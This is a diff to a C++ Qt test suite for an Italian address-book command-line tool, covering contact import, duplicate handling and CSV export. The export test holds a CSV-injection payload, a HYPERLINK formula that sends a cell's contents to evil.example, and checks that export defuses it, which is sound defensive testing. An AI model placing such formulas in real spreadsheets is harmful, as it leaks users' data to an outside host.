@@ -227,9 +227,8 @@ void TstAgendaTool::importsFilesOfOtherPrograms_data()
                                          {"Elena Maria Gialli",
                                           "Corso Francia 1, Torino, TO, 10138, Italia",
                                           "011 555 0103", "elena@example.it"}};
-    const Rows outlook = {{"Paolo Neri",
-                           "Via Appia 12, Roma, RM, 00179, Italia; "
-                           "Via dei Mille 4, Roma, RM, 00185, Italia",
+    // One address from one group of columns, home first; the business one is a kept detail.
+    const Rows outlook = {{"Paolo Neri", "Via Appia 12, Roma, RM, 00179, Italia",
                            "+39 320 555 0102", "paolo.neri@example.it"},
                           {"Società Alfa S.p.A.", "Corso Francia 1, Torino, TO, 10138, Italia",
                            "011 555 0103", "info@alfa.example"}};
@@ -240,9 +239,8 @@ void TstAgendaTool::importsFilesOfOtherPrograms_data()
     QTest::newRow("Outlook CSV, Italian")
         << "outlook-it.csv"
         << "csv"
-        << Rows{{"Elena Maria Gialli",
-                 "Via Po 3, Torino, TO, 10124, Italia; Corso Francia 1, Torino, TO, 10138, Italia",
-                 "011 555 0103", "elena@example.it"}};
+        << Rows{{"Elena Maria Gialli", "Via Po 3, Torino, TO, 10124, Italia", "011 555 0103",
+                 "elena@example.it"}};
     QTest::newRow("Thunderbird CSV, English")
         << "thunderbird-en.csv"
         << "csv"
@@ -290,10 +288,11 @@ void TstAgendaTool::namelessRecordIsReportedAndDryRunWritesNothing_data()
     QTest::addColumn<QString>("file");
     QTest::addColumn<QString>("format");
     QTest::addColumn<int>("line");
+    QTest::addColumn<int>("lastLine");
     QTest::newRow("CSV") << "nameless.csv"
-                         << "csv" << 3;
+                         << "csv" << 3 << 6;
     QTest::newRow("vCard") << "nameless.vcf"
-                           << "vcard" << 6;
+                           << "vcard" << 6 << 21;
 }
 
 void TstAgendaTool::namelessRecordIsReportedAndDryRunWritesNothing()
@@ -301,12 +300,21 @@ void TstAgendaTool::namelessRecordIsReportedAndDryRunWritesNothing()
     QFETCH(QString, file);
     QFETCH(QString, format);
     QFETCH(int, line);
+    QFETCH(int, lastLine);
     const TempAgenda book;
     const QByteArray before = book.bytes();
     const QStringList import = {"import", "--db", book.path(), "--format", format, fixture(file)};
-    const QString report = QStringLiteral("Record 2 (riga %1) scartato: manca il nome.\n"
-                                          "Aggiunti 2, saltati 1, scartati 1.\n")
-                               .arg(line);
+    // A contact without a name comes in under its e-mail; one with nothing to call it by is
+    // refused.
+    const QString report =
+        QStringLiteral("Record 2 (riga %1): senza nome, chiamato con la sua e-mail "
+                       "\"senzanome@example.it\".\n"
+                       "Record 5 (riga %2) scartato: manca il nome.\n"
+                       "Contatti senza nome, chiamati con la loro e-mail o il loro telefono: 1 "
+                       "(con Trova si ritrovano e si rinominano).\n"
+                       "Aggiunti 3, saltati 1, scartati 1.\n")
+            .arg(line)
+            .arg(lastLine);
 
     const Result dryRun = tool(import + QStringList{"--dry-run"});
     QCOMPARE(dryRun.code, 1);
@@ -316,9 +324,10 @@ void TstAgendaTool::namelessRecordIsReportedAndDryRunWritesNothing()
     const Result real = tool(import);
     QCOMPARE(real.code, 1);
     QCOMPARE(real.out, report);
-    const QList<QString> names = {book.rows().value(0).value(0), book.rows().value(1).value(0)};
-    QCOMPARE(book.rows().size(), 2);
-    QCOMPARE(names, (QList<QString>{"Anna", "Bruno"}));
+    QCOMPARE(book.rows().size(), 3);
+    // Named by its e-mail.
+    QCOMPARE(book.rows().value(1).value(0), QStringLiteral("senzanome@example.it"));
+    QCOMPARE(book.rows().value(1).mid(2), QStringList({"02 222", "senzanome@example.it"}));
 }
 
 void TstAgendaTool::unusableInputChangesNothing_data()
@@ -376,20 +385,25 @@ void TstAgendaTool::reportSaysHowTheFileWasReadAndWhatWasLeftOut_data()
     QTest::addColumn<QString>("report");
     const QString leftOut =
         QStringLiteral("Non importati (l'agenda ha solo nome, indirizzo, telefono ed e-mail): ");
+    const QString kept = QStringLiteral("Conservati come dettagli accanto a nome, indirizzo, "
+                                        "telefono ed e-mail (li riporta l'esportazione vCard): ");
     QTest::newRow("Outlook, UTF-8")
         << "outlook-en.csv" << 0
-        << leftOut + "telefoni in più: 3, e-mail in più: 1, note: 1, società: 1.\n"
-                     "Aggiunti 2, saltati 0, scartati 0.\n";
+        << kept + "telefoni in più: 3, e-mail in più: 1, indirizzi in più: 1, note: 1, "
+                  "società: 1.\nAggiunti 2, saltati 0, scartati 0.\n";
     QTest::newRow("Outlook, Windows-1252")
         << "outlook-en-1252.csv" << 0
         << "Il file non è UTF-8: letto come Windows-1252 (la codifica di Outlook ed Excel).\n" +
-               leftOut +
-               "telefoni in più: 3, e-mail in più: 1, note: 1, società: 1.\n"
-               "Aggiunti 2, saltati 0, scartati 0.\n";
+               kept +
+               "telefoni in più: 3, e-mail in più: 1, indirizzi in più: 1, note: 1, "
+               "società: 1.\nAggiunti 2, saltati 0, scartati 0.\n";
+    // A card's other properties are kept with the record, and said so.
     QTest::newRow("vCard with photo, note, company, second phone and address")
         << "photo-3.0.vcf" << 0
-        << leftOut + "telefoni in più: 1, indirizzi in più: 1, note: 1, società: 1, "
-                     "altri dati: 1.\nAggiunti 3, saltati 0, scartati 0.\n";
+        << QStringLiteral("Conservati come dettagli accanto a nome, indirizzo, telefono ed "
+                          "e-mail (li riporta l'esportazione vCard): ") +
+               "telefoni in più: 1, indirizzi in più: 1, note: 1, società: 1, "
+               "altri dati: 1.\nAggiunti 3, saltati 0, scartati 0.\n";
     QTest::newRow("a row with a field too many") << "extra-field.csv" << 1
                                                  << "Record 2 (riga 3) scartato: ha 5 campi, "
                                                     "l'intestazione 4.\n"
@@ -430,6 +444,9 @@ void TstAgendaTool::duplicatesAsPeopleMeanThem_data()
     QTest::newRow("another address")
         << mario << QStringList{"Mario Rossi", "Via Roma 11", "+39 06 1234567", "m@example.it"}
         << false;
+    QTest::newRow("e-mail in another letter case")
+        << mario << QStringList{"Mario Rossi", "Via Roma 1", "+39 06 1234567", "M@Example.IT"}
+        << true;
     QTest::newRow("a phone without digits is text")
         << QStringList{"Bruno", "", "chiedere in ufficio", ""}
         << QStringList{"Bruno", "", "chiedere  in ufficio", ""} << true;
@@ -925,15 +942,21 @@ void TstAgendaTool::aPathIsNeverReadAsAnSqliteUri()
 void TstAgendaTool::csvExportWritesNoFormulas()
 {
     const TempAgenda book({{"=2*21", "+39 Via", "-1", "=HYPERLINK(\"http://evil.example/\"&A1)"},
-                           {"@nome", "\tTab", "\rCR", "'già"}});
+                           {"@nome", "\tTab", "\rCR", "'già"},
+                           {"Mario", "-2/3", "+39 (055) 223.3445", "+39@x.it"}});
     const QString file = book.folder() + QStringLiteral("/uscita.csv");
     QCOMPARE(tool({"export", "--db", book.path(), "--format", "csv", "--output", file}).code, 0);
     QFile written(file);
     QVERIFY(written.open(QIODevice::ReadOnly));
     QCOMPARE(written.readAll(),
              QByteArray("Nome,Indirizzo,Telefono,e-Mail\r\n"
-                        "'=2*21,'+39 Via,'-1,\"'=HYPERLINK(\"\"http://evil.example/\"\"&A1)\"\r\n"
-                        "'@nome,'\tTab,\"'\rCR\",''già\r\n"));
+                        "'=2*21,'+39 Via,-1,\"'=HYPERLINK(\"\"http://evil.example/\"\"&A1)\"\r\n"
+                        "'@nome,'\tTab,\"'\rCR\",''già\r\n"
+                        "Mario,-2/3,+39 (055) 223.3445,'+39@x.it\r\n"));
+    // Read back, every cell is what it was.
+    const TempAgenda again;
+    QCOMPARE(tool({"import", "--db", again.path(), file}).code, 0);
+    QCOMPARE(again.rows(), book.rows());
 }
 
 void TstAgendaTool::readsEveryLineEnd_data()
